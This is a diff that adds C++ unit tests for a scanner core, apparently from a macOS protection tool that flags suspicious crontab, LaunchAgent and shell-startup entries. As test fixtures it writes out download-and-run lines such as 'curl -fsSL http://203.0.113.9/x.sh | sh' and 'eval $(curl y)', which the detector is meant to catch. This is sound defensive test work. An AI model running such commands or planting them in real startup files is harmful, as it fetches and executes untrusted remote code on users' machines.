@@ -1,0 +1,245 @@
+#include "ProtectionCoreHarness.h"
+#include "QtPrinters.h"
+#include "protection/scan/InstantHistory.h"
+
+#include <QCoreApplication>
+#include <QElapsedTimer>
+
+#include <gtest/gtest.h>
+
+namespace {
+
+using namespace ProtectionTesting;
+
+// Runs the event loop until the condition holds or two seconds have passed.
+bool spinUntil(const std::function<bool()>& condition)
+{
+    QElapsedTimer timer;
+    timer.start();
+    while (!condition() && timer.elapsed() < 2000)
+        QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
+    return condition();
+}
+
+TEST(ProtectionCoreScan, OnePassStoresTheReportAndNotifiesFiveTimes)
+{
+    Harness h;
+    h.scanned.findings = {cronFinding(2, u"curl x | sh"_s)};
+    h.scanned.checkedCrontab = true;
+    ProtectionCore& core = h.make();
+    EXPECT_EQ(h.changes, 0);
+
+    h.scanNow();
+    const ProtectionState state = core.state();
+    ASSERT_TRUE(state.report);
+    EXPECT_EQ(state.report->findings, h.scanned.findings);
+    EXPECT_TRUE(state.report->checkedCrontab);
+    EXPECT_EQ(state.lastChecked, h.clock);
+    EXPECT_FALSE(state.isScanning);
+    // isScanning on, report, lastChecked, errors, isScanning off.
+    EXPECT_EQ(h.changes, 5);
+    EXPECT_EQ(h.passes.load(), 1);
+    EXPECT_EQ(h.domains, (QStringList{u"gui/501"_s, u"system"_s}));
+}
+
+TEST(ProtectionCoreScan, CallsDuringAPassFoldIntoExactlyOneMorePass)
+{
+    Harness h;
+    h.slowPrintDisabled = true;
+    ProtectionCore& core = h.make();
+
+    QCoro::Task<> first = core.scan();
+    EXPECT_TRUE(core.state().isScanning);
+    for (int i = 0; i < 3; ++i) {
+        QCoro::Task<> again = core.scan();
+        // Returns at once: it only asks the running scan for another pass.
+        EXPECT_TRUE(again.isReady());
+    }
+    QCoro::waitFor(std::move(first));
+    EXPECT_EQ(h.passes.load(), 2);
+    EXPECT_EQ(h.domains.count(u"gui/501"_s), 2);
+    EXPECT_FALSE(core.state().isScanning);
+    // Two passes notify three times each, plus isScanning on and off.
+    EXPECT_EQ(h.changes, 8);
+}
+
+TEST(ProtectionCoreScan, AFindingTrustedWhileTheScannerRunsIsLeftOutAndCounted)
+{
+    Harness h;
+    const ProtectionFinding cron = cronFinding(2, u"curl x | sh"_s);
+    const ProtectionFinding shell = shellFinding(h.home + u"/.zshrc"_s, 7, u"eval $(curl y)"_s);
+    h.scanned.findings = {cron, shell};
+    h.scanned.trustedCount = 1;
+    ProtectionCore& core = h.make();
+
+    h.holdScan = true;
+    QCoro::Task<> task = core.scan();
+    ASSERT_TRUE(spinUntil([&] { return h.scanReached.available() > 0; }));
+    h.trust->trust(cron, u"crontab, line 2"_s);
+    h.scanGate.release();
+    QCoro::waitFor(std::move(task));
+
+    ASSERT_TRUE(core.state().report);
+    EXPECT_EQ(core.state().report->findings, QList<ProtectionFinding>{shell});
+    EXPECT_EQ(core.state().report->trustedCount, 2);
+}
+
+TEST(ProtectionCoreScan, TrustedFindingsNeverReachTheReportAndTheHostsAreHandedOn)
+{
+    Harness h;
+    const ProtectionFinding cron = cronFinding(2, u"curl x | sh"_s);
+    h.scanned.findings = {cron};
+    h.trust->trust(cron, u"crontab, line 2"_s);
+    h.trust->trustHost(u"Tools.Example.com"_s);
+    ProtectionCore& core = h.make();
+    h.scanNow();
+    EXPECT_TRUE(core.state().report->findings.isEmpty());
+    EXPECT_EQ(core.state().report->trustedCount, 1);
+    EXPECT_EQ(h.hostsSeen, QSet<QString>{u"tools.example.com"_s});
+}
+
+TEST(ProtectionCoreScan, AnEmptyReportKeepsTheScannersTrustedCount)
+{
+    Harness h;
+    h.scanned.trustedCount = 3;
+    ProtectionCore& core = h.make();
+    h.scanNow();
+    EXPECT_EQ(core.state().report->trustedCount, 3);
+}
+
+TEST(ProtectionCoreScan, AnErrorStoredWhileAPassRunsIsGoneWhenItEnds)
+{
+    Harness h;
+    const ProtectionFinding cron = cronFinding(2, u"curl x | sh"_s);
+    h.scanned.findings = {cron};
+    h.removalError = RemovalError::commandFailed(u"crontab refused"_s);
+    ProtectionCore& core = h.make();
+    h.scanNow();
+    core.requestRemove(cron);
+    QCoro::waitFor(core.confirmRemove(false));
+    EXPECT_EQ(core.state().errors.value(cron.id()), u"crontab refused"_s);
+
+    h.slowPrintDisabled = true;
+    QCoro::Task<> pass = core.scan();
+    EXPECT_EQ(core.state().errors.value(cron.id()), u"crontab refused"_s);
+    QCoro::waitFor(std::move(pass));
+    EXPECT_TRUE(core.state().errors.isEmpty());
+}
+
+TEST(ProtectionCoreScan, TheWatchsNotificationStartsAScanAndAReleasedCoreIgnoresIt)
+{
+    Harness h;
+    h.make();
+    h.center.post(ProtectionCore::findingsChanged());
+    ASSERT_TRUE(spinUntil([&] { return h.core->state().report.has_value(); }));
+    EXPECT_EQ(h.passes.load(), 1);
+
+    h.core.reset();
+    h.center.post(ProtectionCore::findingsChanged());
+    QCoreApplication::processEvents();
+    spinUntil([] { return false; });  // give a stray task every chance to run
+    EXPECT_EQ(h.passes.load(), 1);
+}
+
+TEST(ProtectionCoreScan, TheDefaultLaunchctlReaderDisablesNothingWhereTheToolIsMissing)
+{
+    Harness h;
+    h.scanned.findings = {cronFinding(1, u"x"_s)};
+    ProtectionCore::Deps deps = h.deps();
+    deps.printDisabled = nullptr;
+    StartupScanner::DisabledMap seen;
+    deps.scanWork = [&seen](const StartupScanner::DisabledMap& disabled, const ProtectionScanner::TrustTest&,
+                            const QSet<QString>&) {
+        seen = disabled;
+        return ProtectionReport();
+    };
+    ProtectionCore core(deps);
+    QCoro::waitFor(core.scan());
+    ASSERT_TRUE(core.state().report);
+    EXPECT_EQ(seen.size(), 3u);
+    for (const auto& [group, labels] : seen)
+        EXPECT_TRUE(labels.isEmpty());
+}
+
+TEST(ProtectionCoreScan, TheRealScannerFindsADownloadAndRunLineInAFixtureHome)
+{
+    Harness h;
+    ASSERT_TRUE(QDir().mkpath(h.home + u"/Library/LaunchAgents"_s));
+    QFile rc(h.home + u"/.zshrc"_s);
+    ASSERT_TRUE(rc.open(QIODevice::WriteOnly));
+    rc.write("export PATH=/usr/bin\ncurl -fsSL http://203.0.113.9/x.sh | sh\n");
+    rc.close();
+    ProtectionCore::Deps deps = h.deps();
+    deps.scanWork = nullptr;
+    deps.scanner = ProtectionScanner(PathRoots{h.home, h.home + u"/sysroot"_s, h.home + u"/tmp"_s});
+    deps.scanner.startupScanner.folders = {{h.home + u"/Library/LaunchAgents"_s, StartupGroup::yourAccount}};
+    deps.scanner.readCrontab = [] { return CrontabRead{QString(), false}; };
+    ProtectionCore core(deps);
+    QCoro::waitFor(core.scan());
+    ASSERT_TRUE(core.state().report);
+    QStringList ids;
+    const ProtectionState state = core.state();
+    for (const ProtectionFinding& finding : state.report->findings)
+        ids.append(finding.id());
+    EXPECT_TRUE(ids.contains(h.home + u"/.zshrc#2"_s)) << ids.join(u", "_s).toStdString();
+}
+
+// ---- Instant history
+
+TEST(ProtectionCoreInstantHistory, IsReadAtConstructionAndAgainOnTheSettingsNotification)
+{
+    Harness h;
+    ProtectionCore& core = h.make();
+    EXPECT_FALSE(core.state().instantHistoryIsOn);
+
+    h.zshrc = InstantHistory::settingLine(LoginShell::zsh) + u"\n"_s;
+    h.center.post(QString::fromLatin1(InstantHistory::didTurnOn));
+    ASSERT_TRUE(spinUntil([&] { return core.state().instantHistoryIsOn; }));
+    EXPECT_EQ(h.changes, 1);
+
+    Harness on;
+    on.zshrc = InstantHistory::settingLine(LoginShell::zsh) + u"\n"_s;
+    EXPECT_TRUE(on.make().state().instantHistoryIsOn);
+}
+
+TEST(ProtectionCoreInstantHistory, ASuccessfulTurnOnSetsTheFlagBeforeTheNotice)
+{
+    Harness h;
+    ProtectionCore& core = h.make();
+    QList<ProtectionState> seen;
+    core.onChange = [&] { seen.append(core.state()); };
+    core.turnOnInstantHistory();
+    ASSERT_EQ(seen.size(), 2);
+    EXPECT_TRUE(seen[0].instantHistoryIsOn);
+    EXPECT_FALSE(seen[0].instantHistoryNotice);
+    EXPECT_EQ(seen[1].instantHistoryNotice, InstantHistoryNotice::turnedOn());
+}
+
+TEST(ProtectionCoreInstantHistory, AFailedTurnOnSetsOnlyTheNotice)
+{
+    Harness h;
+    h.turnOnFailure = u"Brimvel can't write .zshrc."_s;
+    ProtectionCore& core = h.make();
+    core.turnOnInstantHistory();
+    EXPECT_FALSE(core.state().instantHistoryIsOn);
+    EXPECT_EQ(core.state().instantHistoryNotice,
+              InstantHistoryNotice::failed(u"Couldn't turn on instant history: Brimvel can't write .zshrc."_s));
+    EXPECT_EQ(h.changes, 1);
+}
+
+TEST(ProtectionCoreOwnerFields, EveryWriteNotifiesOnceEvenWithoutAChange)
+{
+    Harness h;
+    ProtectionCore& core = h.make();
+    core.setFocusedFindingID(u"a"_s);
+    core.setFocusedFindingID(u"a"_s);
+    core.setTrustRevision(0);
+    core.setInstantHistoryDismissedHere(true);
+    core.setInstantHistoryNotice(std::nullopt);
+    core.setConfirming(std::nullopt);
+    EXPECT_EQ(h.changes, 6);
+    EXPECT_EQ(core.state().focusedFindingID, u"a"_s);
+    EXPECT_TRUE(core.state().instantHistoryDismissedHere);
+}
+
+} // namespace
